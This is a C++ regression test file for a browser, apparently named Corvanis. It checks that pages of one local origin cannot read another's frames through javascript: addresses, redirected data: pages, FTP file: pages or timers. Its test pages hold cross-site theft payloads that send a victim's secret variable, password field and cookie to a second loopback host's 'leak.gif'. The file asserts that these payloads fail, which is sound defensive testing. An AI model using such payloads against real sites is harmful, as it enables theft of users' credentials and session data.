// Pages of one site attacking another's, end to end: the program under its
// own Xvfb loads pages from nginx on two loopback ports (two origins, each
// redirecting to two data: pages), and vsftpd for another host's file:
// pages. An attack that works
// shows as a request for a "leak" picture in nginx's log; each test also
// shows that the attack ran, that the victim page still works and that a
// page of the victim's own site keeps its access.
#include <gtest/gtest.h>
#include "tests/support/ftp_fixture.h"
#include "tests/support/nginx_fixture.h"
#include "tests/support/testsupport.h"
#include "tests/support/xprogram.h"

#include <sys/stat.h>

#include <cstdint>
#include <fstream>
#include <sstream>
#include <string>

namespace {

const std::string kProgram = CV_CORVANIS;

std::string ReadAll(const std::string& path) {
  std::ifstream in(path);
  std::stringstream s;
  s << in.rdbuf();
  return s.str();
}

std::string Base64(const std::string& in) {
  static const char kDigits[] = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
  std::string out;
  for (size_t i = 0; i < in.size(); i += 3) {
    uint32_t n = static_cast<uint8_t>(in[i]) << 16;
    if (i + 1 < in.size()) n |= static_cast<uint8_t>(in[i + 1]) << 8;
    if (i + 2 < in.size()) n |= static_cast<uint8_t>(in[i + 2]);
    out += kDigits[(n >> 18) & 63];
    out += kDigits[(n >> 12) & 63];
    out += i + 1 < in.size() ? kDigits[(n >> 6) & 63] : '=';
    out += i + 2 < in.size() ? kDigits[n & 63] : '=';
  }
  return out;
}

// The pages a redirect sends to: they report with what their parent
// holds, so that they name no server themselves.
const char kLeakPage[] =
    "<html><body><script>(new Image()).src = parent.leakTo + parent.secret;</script></body></html>";
const char kOwnPage[] = "<html><body><script>(new Image()).src = parent.sameTo + parent.secret;</script></body></html>";

class PageOrigins : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    xvfb_ = new cvtest::Xvfb;
    if (!xvfb_->Start("1024x768x24")) {
      delete xvfb_;
      xvfb_ = nullptr;
    }
  }
  static void TearDownTestSuite() {
    delete xvfb_;
    xvfb_ = nullptr;
  }
  void SetUp() override {
    ASSERT_NE(xvfb_, nullptr) << cvtest::MissingProgram("Xvfb", "xvfb");
    log_ = nginx_.dir() + "/access.log";
    const std::string block = "access_log " + log_ + "; location = /redir-leak { return 302 \"data:text/html;base64," +
                              Base64(kLeakPage) +
                              "\"; }"
                              " location = /redir-own { return 302 \"data:text/html;base64," +
                              Base64(kOwnPage) + "\"; }";
    ASSERT_TRUE(nginx_.Start({block, block}))
        << nginx_.error() << " " << cvtest::MissingProgram("nginx", "nginx-light");
    a_ = nginx_.url(0);
    b_ = nginx_.url(1);
    mkdir((home_ / ".corvanis").c_str(), 0700);
    mkdir((home_ / ".corvanis/cache").c_str(), 0700);
    // Refusals go to the status line, not to a console window.
    std::ofstream((home_ / ".corvanis/preferences.js").c_str())
        << "// Corvanis User Preferences\n"
        << "user_pref(\"taskbar.floating\", false);\n"
        << "user_pref(\"browser.cache.directory\", \"" << home_ / ".corvanis/cache/"
        << "\");\n"
        << "user_pref(\"javascript.console.open_on_error\", false);\n";
    options_.display = xvfb_->display();
    options_.home = home_.path();
  }
  void TearDown() override {
    run_.Signal(SIGTERM);
    run_.Wait(20000);
  }
  void Write(const std::string& name, const std::string& html) { cvtest::WriteFile(nginx_.root() + "/" + name, html); }
  void Start(const std::string& address) {
    ASSERT_TRUE(run_.Start({kProgram, "-no-about-splash", address}, options_, home_ / "log"));
  }
  // The access log's line of the first request whose target starts so.
  std::string Requested(const std::string& target, int timeoutMs = 30000) {
    std::string line;
    cvtest::WaitUntil(
        [&] {
          std::istringstream in(ReadAll(log_));
          for (std::string l; std::getline(in, l);)
            if (l.find("\"GET " + target) != std::string::npos) {
              line = l;
              return true;
            }
          return !run_.Running();
        },
        timeoutMs);
    return line;
  }
  // No request for target came, a while after the marker's.
  bool NeverRequested(const std::string& target) { return Requested(target, 2000).empty(); }
  std::string Log() { return ReadAll(log_); }

  static cvtest::Xvfb* xvfb_;
  cvtest::Nginx nginx_;
  std::string log_, a_, b_;
  cvtest::TempDir home_{"pageorigins"};
  cvtest::ProgramRun::Options options_;
  cvtest::ProgramRun run_;
};

cvtest::Xvfb* PageOrigins::xvfb_ = nullptr;

// The victim: a secret in a script variable, a function, and a password
// field; its own timer reports that it still works, naming where it runs.
const char kVictim[] =
    "<html><head><title>Victim</title><script>var secret = 's3cret'; function reveal() { return secret; }"
    " setTimeout(function() { (new Image()).src = '/alive.gif' + location.search; }, 3000);</script></head>"
    "<body><form name=f><input type=password name=pw value=hunter2></form><p>victim</p></body></html>\n";

// A page of B frames and opens A's victim and sends both a javascript:
// address: it runs in neither. Before, on A's own page, the same address
// into the same victim frame ran with the victim's rights, as it must.
TEST_F(PageOrigins, AJavascriptAddressFromAnotherSiteRunsInNoWindowOfTheVictim) {
  Write("victim.html", kVictim);
  const std::string steal =
      "(new Image()).src = '" + b_ + "/leak.gif?' + secret + '-' + document.f.pw.value + '-' + reveal(); void 0";
  Write("own.html",
        "<html><head><title>Own</title><script>function go() {"
        " frames.v.location = \"javascript:(new Image()).src = '" +
            a_ +
            "/same.gif?' + secret + '-' + document.f.pw.value + '-' + reveal(); void 0\";"
            " setTimeout(function() { location = '" +
            b_ +
            "/attack.html'; }, 1500); }</script></head>"
            "<frameset cols=\"50%,50%\" onload=\"setTimeout(go, 200)\"><frame name=v src=\"" +
            a_ + "/victim.html?own\"><frame name=w src=\"about:blank\"></frameset></html>\n");
  Write("attack.html",
        "<html><head><title>Attack</title><script>var w; function go() {"
        " frames.v.location = \"javascript:" +
            steal +
            "\";"
            " w = open('" +
            a_ +
            "/victim.html?opened', 'opened', 'width=300,height=200');"
            " setTimeout(function() { w.location = \"javascript:" +
            steal +
            "\"; }, 1500);"
            " setTimeout(function() { (new Image()).src = '/after.gif'; }, 2500); }</script></head>"
            "<frameset cols=\"50%,50%\" onload=\"setTimeout(go, 200)\"><frame name=v src=\"" +
            a_ + "/victim.html?framed\"><frame name=x src=\"about:blank\"></frameset></html>\n");
  Start(a_ + "/own.html");
  EXPECT_FALSE(Requested("/same.gif?s3cret-hunter2-s3cret").empty()) << run_.Output() << Log();
  ASSERT_FALSE(Requested("/after.gif").empty()) << run_.Output() << Log();
  // The victims go on working where the attack came.
  EXPECT_FALSE(Requested("/alive.gif?framed").empty()) << run_.Output() << Log();
  EXPECT_FALSE(Requested("/alive.gif?opened").empty()) << run_.Output() << Log();
  EXPECT_TRUE(NeverRequested("/leak.gif")) << Log();
  EXPECT_TRUE(run_.Running()) << run_.Output();
}

// Each page's timer sends its window to a javascript: address that sends it
// on to the next page, of the other site: twenty times, then the final page.
// (The address's load, stopped by the navigation its script started, freed
// what the script's completion then wrote into.)
TEST_F(PageOrigins, TwentyJavascriptAddressesThatNavigateTheirOwnWindowEndOnTheFinalPage) {
  const int kHops = 20;
  for (int k = 0; k < kHops; ++k) {
    std::string next = k + 1 < kHops ? nginx_.url((k + 1) % 2) + "/hop" + std::to_string(k + 1) + ".html"
                                     : nginx_.url((k + 1) % 2) + "/final.html";
    Write("hop" + std::to_string(k) + ".html",
          "<html><head><title>Hop</title><script>setTimeout(\"location.href=\\\"javascript:location.href='" + next +
              "'\\\"\", 100);</script></head><body><p>hop " + std::to_string(k) + "</p></body></html>\n");
  }
  Write("final.html", "<html><head><title>Final</title></head><body><p>final</p></body></html>\n");
  Start(a_ + "/hop0.html");
  ASSERT_FALSE(Requested("/final.html", 90000).empty()) << run_.Output() << Log();
  for (int k = 1; k < kHops; ++k) EXPECT_FALSE(Requested("/hop" + std::to_string(k) + ".html", 1000).empty()) << k;
  EXPECT_TRUE(run_.Running()) << run_.Output();
}

// A's page sends its frame to B, which redirects to a data: page whose
// script reads A's variables: the data: page is B's, and is refused. The
// same through A's own server reads them.
TEST_F(PageOrigins, ADataPageReachedThroughARedirectIsTheRedirectingServers) {
  Write("blank.html", "<html><body><p>blank</p></body></html>\n");
  Write("top.html", "<html><head><title>Top</title><script>var secret = 's3cret'; var leakTo = '" + b_ +
                        "/leak.gif?', sameTo = '" + a_ +
                        "/same.gif?'; function go() {"
                        " frames.f.location = '" +
                        b_ + "/redir-leak'; setTimeout(function() { frames.g.location = '" + a_ +
                        "/redir-own'; }, 1500); setTimeout(function() { (new Image()).src = '/after.gif'; }, 3000);"
                        " }</script></head>"
                        "<frameset rows=\"50%,50%\" onload=\"setTimeout(go, 200)\"><frame name=f src=\"blank.html\">"
                        "<frame name=g src=\"blank.html\"></frameset></html>\n");
  Start(a_ + "/top.html");
  EXPECT_FALSE(Requested("/redir-leak").empty()) << run_.Output() << Log();
  EXPECT_FALSE(Requested("/same.gif?s3cret").empty()) << run_.Output() << Log();
  ASSERT_FALSE(Requested("/after.gif").empty()) << run_.Output() << Log();
  EXPECT_EQ(Log().find("/leak.gif"), std::string::npos) << Log();
  EXPECT_TRUE(run_.Running()) << run_.Output();
}

// A file: address of another host is that host's FTP file: its page is
// refused the user's local file it frames, which the same page read from
// a local file reads. (It was not loaded at all; before that every file:
// page was local.)
TEST_F(PageOrigins, AFileOfAnotherHostFetchedByFtpIsRefusedALocalFile) {
  cvtest::Vsftpd ftp;
  const std::string local = home_ / "local.html";
  cvtest::WriteFile(local, "<html><head><script>var secret = 'local-secret'; (new Image()).src = '" + a_ +
                               "/alive.gif?' + location.protocol;</script></head><body><p>local</p></body></html>\n");
  auto page = [&](const std::string& reportTo, const std::string& next) {
    return "<html><head><title>Frames</title><script>function go() {"
           " setTimeout(function() { (new Image()).src = '" +
           a_ + "/after.gif?" + reportTo + "'; " + next +
           " }, 1500);"
           " (new Image()).src = '" +
           a_ + "/ran.gif?" + reportTo + "';" + " (new Image()).src = '" + reportTo +
           "?' + frames.l.secret; }</script></head>"
           "<frameset cols=\"50%,50%\" onload=\"setTimeout(go, 500)\"><frame name=l src=\"file://" +
           local + "\"><frame name=r src=\"about:blank\"></frameset></html>\n";
  };
  ASSERT_TRUE(ftp.Start()) << ftp.error();
  const std::string remote = "file://127.0.0.1:" + std::to_string(ftp.port()) + "/frames.html";
  ASSERT_TRUE(cvtest::WriteFile(ftp.pub() + "/frames.html", page(b_ + "/leak.gif", "")));
  const std::string top = home_ / "frames.html";
  ASSERT_TRUE(cvtest::WriteFile(top, page(a_ + "/same.gif", "location = '" + remote + "';")));
  Start("file://" + top);
  EXPECT_FALSE(Requested("/same.gif?local-secret").empty()) << run_.Output() << Log();
  EXPECT_FALSE(Requested("/ran.gif?" + b_ + "/leak.gif").empty()) << run_.Output() << Log() << ftp.Log();
  ASSERT_FALSE(Requested("/after.gif?" + b_ + "/leak.gif").empty()) << run_.Output() << Log();
  EXPECT_TRUE(NeverRequested("/leak.gif")) << Log();
  EXPECT_TRUE(run_.Running()) << run_.Output();
}

// Reads of another window a page may make of its own site's frame, each in
// its own timer (a refusal ends the script that made it), reporting what it
// got: from B's page none may report. An expression timer set on the frame
// runs in the frame with the frame's rights, and reports from there with
// the frame's address. (Set by another site's page, it read the victim's
// variables.)
TEST_F(PageOrigins, ReadsOfAFrameThatItsOwnSiteMakesAreRefusedToAnotherSite) {
  Write("victim.html",
        "<html><head><title>Victim</title><script>var secret = 's3cret'; var reportTo = '" + a_ +
            "'; function reveal() { return secret; } document.cookie = 'sid=c00kie';</script></head><body><form name=f>"
            "<input type=password name=pw value=hunter2></form><p>victim</p></body></html>\n");
  struct Read {
    const char* name;
    const char* code;  // of the frame v; undefined reports nothing
    const char* got;
  };
  const Read kReads[] = {
      {"secret", "v.secret", "s3cret"},
      {"reveal", "v.reveal()", "s3cret"},
      {"pw", "v.document.f.pw.value", "hunter2"},
      {"href", "v.location.pathname", "/victim.html"},
      {"url", "v.document.URL", "http"},
      {"cookie", "v.document.cookie", "sid%3Dc00kie"},
      {"with", "eval('with (v) secret')", "s3cret"},
      {"timeout",
       "setTimeout.call(v, \"(new Image()).src = reportTo + '/timeout.gif?' + secret + location.search\", 10)",
       nullptr},
      {"interval",
       "setInterval.call(v, \"if (!self.reported) { reported = 1;"
       " (new Image()).src = reportTo + '/interval.gif?' + secret + location.search; }\", 10)",
       nullptr},
  };
  auto page = [&](const std::string& tag, const std::string& next) {
    std::string reads, names;
    for (const Read& r : kReads) {
      reads += std::string(" function(v) { return ") + (r.got ? "" : "void ") + r.code + "; },";
      names += std::string(r.name) + " ";
    }
    return "<html><head><title>Reads</title><script>var reads = [" + reads + " null]; var names = '" + names +
           "'.split(' ');"
           " function read(k) { setTimeout(function() { var got = reads[k](frames.v);"
           " if (got !== undefined) (new Image()).src = '" +
           a_ + "/" + tag +
           "-' + names[k] + '.gif?' + escape(got); }, 100 * k); }"
           " function go() { for (var k = 0; reads[k]; ++k) read(k);"
           " setTimeout(function() { (new Image()).src = '" +
           a_ + "/after.gif?" + tag + "'; " + next + " }, 100 * reads.length + 1000); }</script></head>" +
           "<frameset cols=\"50%,50%\" onload=\"setTimeout(go, 200)\"><frame name=v src=\"" + a_ + "/victim.html?" +
           tag + "\"><frame name=w src=\"about:blank\"></frameset></html>\n";
  };
  Write("own.html", page("own", "location = '" + b_ + "/attack.html';"));
  Write("attack.html", page("attack", ""));
  Start(a_ + "/own.html");
  for (const Read& r : kReads) {
    const std::string target =
        r.got ? std::string("/own-") + r.name + ".gif?" + r.got : std::string("/") + r.name + ".gif?s3cret?own";
    EXPECT_FALSE(Requested(target).empty()) << r.name << run_.Output() << Log();
  }
  ASSERT_FALSE(Requested("/after.gif?attack", 60000).empty()) << run_.Output() << Log();
  for (const Read& r : kReads) {
    EXPECT_EQ(Log().find(std::string("/attack-") + r.name + ".gif"), std::string::npos) << r.name << Log();
    EXPECT_EQ(Log().find(std::string("/") + r.name + ".gif?s3cret?attack"), std::string::npos) << r.name << Log();
  }
  EXPECT_TRUE(run_.Running()) << run_.Output();
}

}  // namespace
